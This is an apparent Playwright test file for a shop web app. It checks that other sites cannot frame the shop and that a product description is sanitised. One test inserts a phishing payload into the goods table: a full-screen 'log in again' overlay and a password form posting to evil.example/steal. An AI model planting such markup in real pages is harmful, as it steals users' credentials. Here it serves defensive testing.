// The shop in a hostile browser: another site framing it, a description built to phish.
import Database from 'better-sqlite3'
import { join } from 'node:path'
import { expect, test, type Page } from '@playwright/test'
import { base, freshAccount, openSignedIn } from './support'

/**
 * Pages lower in the stack can remain in the DOM while hidden, so lookups are narrowed to the page
 * on display.
 */
const top = (page: Page) => page.locator('.ks-page:visible')

/**
 * Returns a live array that the listener keeps filling. Call it before the first navigation, and
 * read it at the end.
 */
function policyViolations(page: Page): string[] {
  const seen: string[] = []
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) seen.push(m.text())
  })
  return seen
}

test('another site cannot show the shop inside a frame', async ({ page }) => {
  // The test itself answers for the other site, so just the framed address reaches the real shop.
  await page.route('http://other.example/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: `<!doctype html><p>other</p><iframe src="${base()}/" width="375" height="600"></iframe>` }),
  )
  await page.goto('http://other.example/')
  // Chromium puts its own error page in place of a frame the answer's policy forbids.
  await expect.poll(() => page.frames().map((f) => f.url())).toEqual(['http://other.example/', 'chrome-error://chromewebdata/'])
  await expect(page.frameLocator('iframe').locator('#app')).toHaveCount(0)
})

test('a description with a form and a full-screen overlay shows neither', async ({ page, request }) => {
  // The clock's last five digits keep names from different runs apart: 1700000123456 gives 23456.
  // The search below relies on that to find this goods.
  const name = `安全测试商品${Date.now() % 100000}`
  const content =
    '<p>正品保障</p>' +
    '<div id="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>' +
    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>'
  const db = new Database(join(process.env.E2E_DATA_DIR ?? '', 'kestrova.db'))
  // Shop, categories, image and prices are copied from the goods with the lowest id, so the new
  // row fits the existing data; the name and the description are its own.
  db.prepare(
    `insert into goods (store_id, one_category, two_category, category_id, name, image, price, m_price, stock, created_at, content)
     select store_id, one_category, two_category, category_id, ?, image, price, m_price, stock, created_at, ? from goods order by id limit 1`,
  ).run(name, content)
  db.close()

  const violations = policyViolations(page)
  const { record } = await freshAccount(request, 'safe2468')
  await openSignedIn(page, record)
  await top(page).locator('.home__search').click()
  const keyword = top(page).locator('[data-test=keyword]')
  await keyword.fill(name)
  await keyword.press('Enter')
  await top(page).locator('[data-test=goods-row]').first().click()

  const description = top(page).locator('.rich-text')
  await expect(description.getByText('正品保障')).toBeVisible()
  // The paragraph seen above proves that the description was rendered, so a count of 0 cannot come
  // from an empty block.
  await expect(description.locator('form, input, button')).toHaveCount(0)
  const cover = description.locator('#cover')
  // The overlay's element stays, but without its fixed position it is an ordinary block in the
  // text and covers nothing.
  await expect(cover).toHaveCSS('position', 'static')
  // The page's own buttons stay reachable above whatever the description holds.
  await expect(page.getByText('立即购买')).toBeVisible()
  expect(violations).toEqual([])
})
